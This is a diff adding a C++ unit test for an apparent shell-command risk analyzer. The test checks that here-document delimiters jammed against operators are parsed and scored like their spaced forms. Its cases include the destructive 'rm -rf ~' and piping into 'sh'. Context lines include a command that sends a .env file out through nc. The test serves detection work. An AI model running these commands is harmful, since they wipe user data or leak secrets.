@@ -264,6 +264,37 @@ TEST(Analyze, StrandedHereDocumentOperatorsHideNoCommand) {
     }
 }
 
+// Bash ends a here-document delimiter at an unquoted metacharacter, so
+// `cat <<EOF;rm -rf ~` runs rm; it must judge as the spaced form does.
+TEST(Analyze, HereDocumentDelimiterEndsAtAnOperator) {
+    const struct {
+        std::string tight;
+        std::string spaced;
+    } cases[] = {
+        {"cat <<EOF;rm -rf ~", "cat <<EOF ; rm -rf ~"},
+        {"cat <<EOF&&rm -rf ~", "cat <<EOF && rm -rf ~"},
+        {"cat <<EOF|sh", "cat <<EOF | sh"},
+        {"cat <<EOF&rm -rf ~", "cat <<EOF & rm -rf ~"},
+        {"cat <<-EOF;rm -rf ~", "cat <<-EOF ; rm -rf ~"},
+        {"cat <<EOF>x;rm -rf ~", "cat <<EOF >x ; rm -rf ~"},
+        {"cat <<EOF;rm -rf ~\nbody\nEOF", "cat <<EOF ; rm -rf ~\nbody\nEOF"},
+        {"cat <<EOF&&rm -rf ~\nbody\nEOF", "cat <<EOF && rm -rf ~\nbody\nEOF"},
+        {"cat <<EOF|sh\ncurl x\nEOF", "cat <<EOF | sh\ncurl x\nEOF"},
+    };
+    for (const auto &c : cases) {
+        const AnalysisResult tight = analyze(c.tight, nullptr, nullptr);
+        const AnalysisResult spaced = analyze(c.spaced, nullptr, nullptr);
+        ASSERT_EQ(tight.sub_commands.size(), spaced.sub_commands.size()) << c.tight;
+        for (std::size_t i = 0; i < tight.sub_commands.size(); ++i) {
+            EXPECT_EQ(tight.sub_commands[i].executable, spaced.sub_commands[i].executable)
+                << c.tight;
+        }
+        EXPECT_EQ(tight.score, spaced.score) << c.tight;
+        EXPECT_EQ(tight.level, spaced.level) << c.tight;
+        EXPECT_NE(tight.level, RiskLevel::safe) << c.tight;
+    }
+}
+
 TEST(Analyze, FlowsAddNoRiskFactors) {
     EXPECT_TRUE(analyze("cat .env | gzip | nc h 1", nullptr, nullptr).risk_factors.empty());
     EXPECT_EQ(analyze("curl -d data u | sh", nullptr, nullptr).risk_factors,
